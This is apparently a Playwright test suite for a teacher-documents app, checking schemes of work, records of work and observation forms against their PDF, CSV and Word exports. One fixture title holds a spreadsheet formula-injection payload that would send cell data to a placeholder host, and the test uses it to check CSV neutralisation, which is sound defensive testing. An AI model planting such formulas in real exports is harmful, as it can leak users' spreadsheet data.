/*
 * Follows the term documents from screen to file: scheme of work, record of work, after-lesson
 * record and observation form. Each test seeds a school through openWith, fills in the screen and
 * compares it with the printed PDF, the CSV or Word download, or the stored plan. The files are
 * judged by what other programs read in them, so pdftotext, pdfinfo and soffice must be installed.
 * download catches a file from a button, wordText turns a Word file into plain text, and printed
 * returns the PDF's text with its page size.
 */
import { test, expect, type Download, type Page } from '@playwright/test';
import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { openWith, plan, storedDoc } from './helpers';

const SCHOOL = { school: { name: 'GS Nyamirambo' }, teacher: { name: 'Uwase Aline' } };

function scratch(): string {
  // A new folder for each call, so tests running side by side do not overwrite each other's files
  // of the same name.
  return mkdtempSync(join(tmpdir(), 'velunor-docs-'));
}

/** A PDF's text and page size (width x height in points), read back with pdftotext and pdfinfo. */
function readPdf(bytes: Buffer): { text: string; size: string } {
  const file = join(scratch(), 'doc.pdf');
  writeFileSync(file, bytes);
  // pdfinfo gives fractions of a point; rounded, A4 is 595x842 upright and 842x595 on its side.
  // The size is an empty string if the line is not found.
  const size = /Page size:\s+([\d.]+) x ([\d.]+)/.exec(execFileSync('pdfinfo', [file], { encoding: 'utf8' }));
  // `-layout` keeps the cells of a table row beside each other in the text, which the record of
  // work test relies on.
  return { text: execFileSync('pdftotext', ['-layout', file, '-'], { encoding: 'utf8' }), size: size ? `${Math.round(+size[1])}x${Math.round(+size[2])}` : '' };
}

/** The printed page: the browser's own print to PDF, with the page's @page rules. */
async function printed(page: Page) {
  // preferCSSPageSize lets the sheet's own page size win over the A4 given here; without it the
  // landscape sheets would come out upright.
  return readPdf(await page.pdf({ format: 'A4', preferCSSPageSize: true }));
}

/**
 * The text of a downloaded Word file as LibreOffice Writer opens it, converted to PDF and read with
 * pdftotext. The file is opened as a Writer document: left to guess, LibreOffice takes an HTML file
 * for its web editor, whose PDF export drops the first paragraph of any HTML file.
 */
function wordText(path: string): string {
  const dir = scratch();
  const doc = join(dir, 'file.doc');
  // Copied under a name ending in .doc, since the download's temporary file has no such ending.
  // The converted file takes its name from this one, hence file.pdf below.
  writeFileSync(doc, readFileSync(path));
  // A profile folder of its own keeps this run apart from any other LibreOffice running at the
  // same time, which could otherwise lock the shared profile or take over the request.
  execFileSync('soffice', [`-env:UserInstallation=file://${dir}/profile`, '--headless', '--infilter=HTML (StarWriter)', '--convert-to', 'pdf', '--outdir', dir, doc], { stdio: 'ignore', timeout: 90_000 });
  // Runs of white space become one space, so a phrase is found even where the page breaks it over
  // two lines.
  return execFileSync('pdftotext', [join(dir, 'file.pdf'), '-'], { encoding: 'utf8' }).replace(/\s+/g, ' ');
}

async function download(page: Page, button: string): Promise<{ file: Download; text: string; path: string }> {
  // Both start together, so the download is being waited for before the click can cause it. The
  // exact name keeps buttons with longer names from matching.
  const [file] = await Promise.all([page.waitForEvent('download'), page.getByRole('button', { name: button, exact: true }).click()]);
  // path() waits until the download has finished, so the file can be read completely right after
  // it.
  const path = (await file.path())!;
  return { file, path, text: readFileSync(path, 'utf8') };
}

test('the scheme of work of a class, subject and term: dated weeks, landscape print, CSV and Word', async ({ page }) => {
  await openWith(page, SCHOOL);
  await page.getByRole('button', { name: 'Scheme of work' }).click();
  await expect(page.getByRole('heading', { name: 'Scheme of work' })).toBeVisible();
  await page.getByRole('button', { name: 'P5', exact: true }).click();
  await expect(page.getByRole('button', { name: 'P5', exact: true })).toHaveAttribute('aria-pressed', 'true');
  await page.getByLabel('Subject').selectOption('maths');
  await page.getByLabel('Term').selectOption('Term II');
  await page.getByRole('button', { name: 'Show the scheme of work' }).click();

  const sheet = page.locator('.sow-sheet');
  await expect(sheet.locator('.doc-title')).toHaveText('SCHEME OF WORK');
  await expect(sheet.locator('.doc-line')).toContainText('Class: Primary 5');
  await expect(sheet.locator('.doc-line')).toContainText('Term: Term II');
  // The first week of Term II runs from Monday to Friday, which fixes how the dates are worked out
  // and written.
  await expect(sheet.locator('.doc-table tbody tr').first().locator('td').nth(1)).toHaveText('4 Jan - 8 Jan');
  // Kept for the CSV check further down, which must hold the same rows as the screen.
  const rows = await sheet.locator('.doc-table tbody tr').count();
  expect(rows).toBeGreaterThan(5);

  const pdf = await printed(page);
  // A4 on its side, so the sheet's own page rule was followed.
  expect(pdf.size).toBe('842x595');
  expect(pdf.text).toContain('SCHEME OF WORK');
  expect(pdf.text).toContain('4 Jan - 8 Jan');
  expect(pdf.text).toContain('Head teacher / Director of studies');

  const csv = await download(page, 'Excel (CSV)');
  expect(csv.file.suggestedFilename()).toBe('scheme-of-work-P5-maths-TermII.csv');
  const lines = csv.text.split('\r\n');
  // The byte order mark at the start tells Excel that the file is UTF-8; without it accented
  // letters could be misread.
  expect(lines[0]).toBe('\uFEFF"Week","Dates","Unit","Lesson","Periods","Learning objectives","Teaching and learning activities","Teaching aids","Assessment","References"');
  // One header line plus one line per row. The count also shows that no line break follows the
  // last row, as that would add an empty entry.
  expect(lines).toHaveLength(rows + 1);
  expect(lines[1]).toMatch(/^"1","4 Jan - 8 Jan","\d+ /);

  const word = await download(page, 'Word (.doc)');
  expect(word.file.suggestedFilename()).toBe('scheme-of-work-P5-maths-TermII.doc');
  expect(word.text.startsWith('\uFEFF<html')).toBe(true);
  // The page size has to be written into the Word file itself: 297 mm wide by 210 mm high is A4
  // landscape.
  expect(word.text).toContain('size:297mm 210mm');
  const text = wordText(word.path);
  for (const label of ['SCHEME OF WORK', 'Primary 5', 'Learning objectives', 'Uwase Aline', 'Head teacher / Director of studies', '4 Jan']) expect(text).toContain(label);

  // The browser's Back goes to the choice screen, whose choices still show, then to the library.
  await page.goBack();
  await expect(page.getByRole('button', { name: 'Show the scheme of work' })).toBeVisible();
  await expect(page.getByLabel('Term')).toHaveValue('Term II');
  await page.goBack();
  await expect(page.locator('.banner h1')).toBeVisible();
  await page.goForward();
  await expect(page.getByLabel('Term')).toHaveValue('Term II');
  await page.getByLabel('Lessons a week (used when the scheme has no weeks)').fill('45');
  // Leaving the field makes the browser send its change event, and that is when the number is
  // brought into range: 45 becomes 20.
  await page.getByLabel('Lessons a week (used when the scheme has no weeks)').press('Tab');
  await expect(page.getByLabel('Lessons a week (used when the scheme has no weeks)')).toHaveValue('20');
});

test('every level has its scheme, in the language of a new plan of the class and subject', async ({ page }) => {
  await openWith(page, SCHOOL);
  await page.getByRole('button', { name: 'Scheme of work' }).click();
  const sheet = page.locator('.sow-sheet');
  // The three cases differ in level and language. N2 has an empty subject because none is chosen
  // for it, and its document is expected in Kinyarwanda.
  for (const [cls, subject, title, className, week] of [
    ['P4', 'french', 'SCHÉMA DE TRAVAIL', 'Classe: 4ème Primaire', 'Semaine'],
    ['S1', 'mathematics', 'SCHEME OF WORK', 'Class: Senior 1', 'Week'],
    ['N2', '', 'ISARANGANYAMASOMO', 'Icyiciro: Pre-primary Year 2', 'Icyumweru'],
  ]) {
    await page.getByRole('button', { name: cls, exact: true }).click();
    if (subject) await page.getByLabel('Subject').selectOption(subject);
    await page.getByLabel('Term').selectOption('Term III');
    await page.getByRole('button', { name: 'Show the scheme of work' }).click();
    await expect(sheet.locator('.doc-title')).toHaveText(title);
    await expect(sheet.locator('.doc-line')).toContainText(className);
    await expect(sheet.locator('thead th').first()).toHaveText(week);
    // The class does not affect the dates: the first week of Term III is the same in all three
    // cases.
    await expect(sheet.locator('.doc-table tbody tr').first().locator('td').nth(1)).toHaveText('19 Apr - 23 Apr');
    // Back to the choice screen, where the next round of the loop begins.
    await page.getByRole('button', { name: 'Change class, subject or term' }).click();
  }
});

/**
 * Planned for 6 October but taught on the 7th, so the tests can tell which date is shown. The code
 * `ach: '2'` appears as "Mostly", and the empty `girls` leaves the 12 boys as the whole
 * attendance.
 */
const REFLECTED = plan('lp2', 'Adding fractions', {
  date: '2026-10-06',
  term: 'Term I',
  unitNo: '4',
  unitTitle: 'Fractions',
  contentSummary: 'Same denominators.',
  reflect: { done: 1, ach: '2', pct: '80', boys: '12', girls: '', rem: 'Revise on Friday', taught: '2026-10-07' },
  taughtOn: '2026-10-07',
  savedAt: 2,
});
const LIBRARY = [
  plan('lp1', '=HYPERLINK("http://x.example/?"&B2,"Open")', { date: '2026-10-05' }),
  REFLECTED,
  plan('lp3', '<b>Soil</b> & water', { subject: 'set', term: 'Term II', date: '2027-01-05' }),
];

test('the record of work lists the saved plans with what was taught, filtered, printed, as CSV and Word', async ({ page }) => {
  await openWith(page, { ...SCHOOL, lessonPlans: LIBRARY });
  await page.getByRole('button', { name: 'Record of work' }).click();
  const rows = page.locator('.record-sheet .doc-table tbody tr');
  await expect(rows).toHaveCount(3);
  // The rows run by date, and this one shows the day it was taught, 7 October, not the planned
  // day.
  await expect(rows.nth(1)).toContainText('2026-10-07');
  await expect(rows.nth(1)).toContainText('Taught');
  await expect(rows.nth(1)).toContainText('Mostly (80%)');
  // The tags show as typed characters. Had they been taken as markup, the text would read "Soil &
  // water".
  await expect(rows.nth(2).locator('td').nth(4)).toHaveText('<b>Soil</b> & water');
  await expect(rows.nth(0)).toContainText('Planned');

  await page.getByLabel('All terms').selectOption('Term I');
  await expect(rows).toHaveCount(2);
  const pdf = await printed(page);
  expect(pdf.text).toContain('RECORD OF WORK');
  expect(pdf.size).toBe('842x595');
  // In the narrow printed column "(80%)" falls on the next line, so the first line of the row
  // reads Taught, Mostly, 12.
  expect(pdf.text).toMatch(/Taught\s+Mostly\s+12/);
  // A filter left at its default is a screen control and must not appear on paper.
  expect(pdf.text).not.toContain('All classes');

  const csv = await download(page, 'Excel (CSV)');
  expect(csv.file.suggestedFilename()).toBe('record-of-work.csv');
  const lines = csv.text.split('\r\n');
  expect(lines).toHaveLength(3);
  // An invisible word joiner stands before the equals sign, so the cell no longer begins with it
  // and a spreadsheet shows text. Quotes inside a value are doubled, as CSV requires.
  expect(lines[1]).toContain(`"\u2060=HYPERLINK(""http://x.example/?""&B2,""Open"")"`);
  // A complete row in column order: the date is the day taught, unit number and title are joined
  // as "4 - Fractions", and 12 is the attendance.
  expect(lines[2]).toBe('"2026-10-07","Term I","Primary 4","Mathematics","4 - Fractions","Adding fractions","1","Same denominators.","Taught","Mostly (80%)","12","Revise on Friday"');

  const word = await download(page, 'Word (.doc)');
  expect(word.file.suggestedFilename()).toBe('record-of-work.doc');
  // The filter lists are part of the screen and must stay out of the Word file.
  expect(word.text).not.toContain('<select');
  const text = wordText(word.path);
  for (const words of ['RECORD OF WORK', 'GS Nyamirambo', 'Adding fractions', 'Mostly (80%)', 'Revise on Friday']) expect(text).toContain(words);
  // The Term II plan is filtered out of the file just as it is on screen.
  expect(text).not.toContain('Soil');

  // The filter is part of the settings document and is stored with its next save.
  await page.getByRole('button', { name: 'My lesson plans' }).click();
  await page.getByRole('button', { name: 'Add to favourites' }).first().click();
  await expect.poll(async () => (await storedDoc(page)).lpRowF).toMatchObject({ term: 'Term I' });
});

test('the after-lesson record: asked before leaving unsaved, saved with its plan, shown in the record of work', async ({ page }) => {
  await openWith(page, { ...SCHOOL, lessonPlans: [plan('lp9', 'Sharing equally', { date: '2026-10-05', boys: 10, girls: 11 })] });
  await page.getByRole('button', { name: 'Open PDF' }).click();
  const bar = page.locator('.actionbar .btn');
  // allTextContents takes what is there at that moment, in page order; the last five labels are
  // compared as a sequence, so their order counts too.
  const labels = await bar.allTextContents();
  expect(labels.map((l) => l.trim()).slice(-5)).toEqual(['Observation form', 'After the lesson', 'Flashcards', 'Slides', 'Print / Save PDF']);

  await page.getByRole('button', { name: 'After the lesson' }).click();
  // Starts from the plan's own date and is then changed by a day, so that the stored `taughtOn`
  // can be told apart from it.
  await expect(page.getByLabel('Taught on')).toHaveValue('2026-10-05');
  await page.getByLabel('Taught on').fill('2026-10-06');
  await page.getByLabel('Was the objective achieved?').selectOption({ label: 'Mostly' });
  await page.getByLabel('Learners who achieved it (%)').fill('80');
  await page.getByLabel('Boys present').fill('10');
  await page.getByLabel('What was successful?').fill('Group work');
  await page.getByLabel('Remarks for the record of work').fill('Go on with division');

  // Leaving without saving (here by the browser's Back) asks; declining keeps what was typed in the plan in work.
  const asked: string[] = [];
  // Registered before going back, because the question appears during that step. `once` answers a
  // single dialog and then removes itself.
  page.once('dialog', (d) => {
    asked.push(d.message());
    void d.dismiss();
  });
  await page.goBack();
  await expect(page.locator('.lp-sheet')).toBeVisible();
  expect(asked).toEqual(['Save what you wrote after the lesson to the plan before going back?']);
  // Declining wrote nothing to the library, yet the form still has the text when it is opened
  // again below. The two states are separate: the stored plan and the plan in work.
  expect(((await storedDoc(page)).lessonPlans as { reflect?: unknown }[])[0].reflect).toBeUndefined();
  await page.getByRole('button', { name: 'After the lesson' }).click();
  await expect(page.getByLabel('What was successful?')).toHaveValue('Group work');

  await page.getByRole('button', { name: 'Save to the plan' }).click();
  await expect(page.locator('.after-sheet .note')).toHaveText(/^Saved\. REB reflective teaching/);
  const stored = ((await storedDoc(page)).lessonPlans as Record<string, unknown>[])[0];
  // The evaluation is put together from the answers: the chosen level with its percentage, then
  // one line for what was successful.
  expect(stored).toMatchObject({ taughtOn: '2026-10-06', selfEval: 'Objective achieved: Mostly (80% learners achieved it).\nSuccessful: Group work' });
  expect(stored.reflect).toMatchObject({ done: 1, ach: '2', rem: 'Go on with division' });

  // Saved: leaving asks nothing, and the plan sheet carries the summary.
  page.once('dialog', (d) => {
    asked.push(d.message());
    void d.dismiss();
  });
  await page.getByRole('button', { name: 'Back to the plan' }).click();
  await expect(page.locator('.lp-sheet')).toContainText('Objective achieved: Mostly (80% learners achieved it).');
  expect(asked).toHaveLength(1);

  await page.getByRole('button', { name: 'Back to editor' }).click();
  await page.locator('[data-action="home"]').first().click();
  await page.getByRole('button', { name: 'Record of work' }).click();
  const row = page.locator('.record-sheet .doc-table tbody tr').first();
  await expect(row).toContainText('2026-10-06');
  await expect(row).toContainText('Taught');
  await expect(row).toContainText('Mostly (80%)');
  // Ten boys were present and the girls' field was left empty, so the cell shows 10, not the 21
  // learners of the plan. The table and the CSV number their columns differently, so an index from
  // one does not fit the other.
  await expect(row.locator('td').nth(9)).toHaveText('10');
});

test('the observation form: graded on screen, totals and band, printed filled and blank, Word files', async ({ page }) => {
  await openWith(page, { ...SCHOOL, lessonPlans: [plan('lp7', 'Soil types: sand & clay', { subject: 'set', boys: 12, girls: 15, unitTitle: 'Soil', duration: 40 })] });
  await page.getByRole('button', { name: 'Open PDF' }).click();
  await page.getByRole('button', { name: 'Observation form' }).click();
  await expect(page.locator('.obs-sheet .doc-title')).toHaveText('LESSON EVALUATION FORM FOR STUDENT TEACHERS WHEN TEACHING IN PRIMARY');
  // The plan's 12 boys and 15 girls added up; the period below comes from its duration of 40.
  await expect(page.getByLabel('Number of learners (out of)')).toHaveValue('27');
  await expect(page.getByLabel('Period (from ... to ...)')).toHaveValue('40 minutes');

  const grades = page.locator('select[data-change="obs-grade"]');
  await expect(grades).toHaveCount(28);
  // Graded one by one through the page, so each choice passes through the form's own change
  // handling and the totals are worked out again as they go.
  for (let i = 0; i < 28; i++) await grades.nth(i).selectOption('3');
  // After the last grade the focus must still be on that criterion, 7.6, so someone using the
  // keyboard does not lose their place. For the scroll position only a number is required.
  expect(await page.evaluate(() => [document.activeElement?.getAttribute('data-arg'), window.scrollY])).toEqual(['7.6', expect.any(Number)]);
  // Grade 3 throughout gives 24 out of 32, and 24 / 32 × 100 = 75, which falls in the band "Good".
  // The total is not the plain sum of the grades, which would be 28 × 3 = 84.
  await expect(page.locator('.obs-total')).toContainText('24 out of 32');
  await expect(page.locator('.obs-total')).toContainText('75 out of 100');
  await expect(page.locator('.obs-reached')).toHaveText('☑ Good');
  await page.getByLabel('Observer’s name and role').fill('Mukamana Grace, head teacher');
  await page.getByLabel('Strong points').fill('Clear steps & good questions');

  const filled = await download(page, 'Filled form (Word)');
  // In the file name each run of spaces and signs in the title becomes a single hyphen: "Soil
  // types: sand & clay" gives Soil-types-sand-clay.
  expect(filled.file.suggestedFilename()).toBe('observation-form-Soil-types-sand-clay.doc');
  const text = wordText(filled.path);
  for (const words of ['LESSON EVALUATION FORM', 'Mukamana Grace, head teacher', 'Clear steps & good questions', '24 out of 32', '75 out of 100', 'Good']) expect(text).toContain(words);

  const blank = await download(page, 'Blank form (Word)');
  expect(blank.file.suggestedFilename()).toBe('observation-form-blank-Soil-types-sand-clay.doc');
  // The blank form is made from the same graded observation, but its total must be dots to fill in
  // by hand, not 24.
  expect(wordText(blank.path)).toContain('…… out of 32');

  await page.getByRole('button', { name: 'Preview / print view' }).click();
  // In the print view the lists are replaced by their chosen values, so no form control reaches
  // the paper.
  await expect(page.locator('.obs-sheet select')).toHaveCount(0);
  const pdf = await printed(page);
  // Upright A4, unlike the scheme and the record of work.
  expect(pdf.size).toBe('595x842');
  expect(pdf.text).toContain('24 out of 32');
  expect(pdf.text).toContain('Mukamana Grace');

  // The observation is stored with the plan when the plan is saved from the preview.
  await page.getByRole('button', { name: 'Back to the plan' }).click();
  // The exact name is needed because other buttons may contain the word "Save" too, as "Print /
  // Save PDF" does in the preview.
  await page.getByRole('button', { name: 'Save', exact: true }).click();
  await expect(page.locator('#toast')).toHaveText('Saved to your lesson-plan library.');
  const stored = ((await storedDoc(page)).lessonPlans as { obs: { g: Record<string, number>; h: Record<string, string> } }[])[0];
  // One grade is stored for each of the 28 criteria under `g`; the header fields, such as the
  // observer, are kept apart under `h`.
  expect(Object.keys(stored.obs.g)).toHaveLength(28);
  expect(stored.obs.h.observer).toBe('Mukamana Grace, head teacher');
});
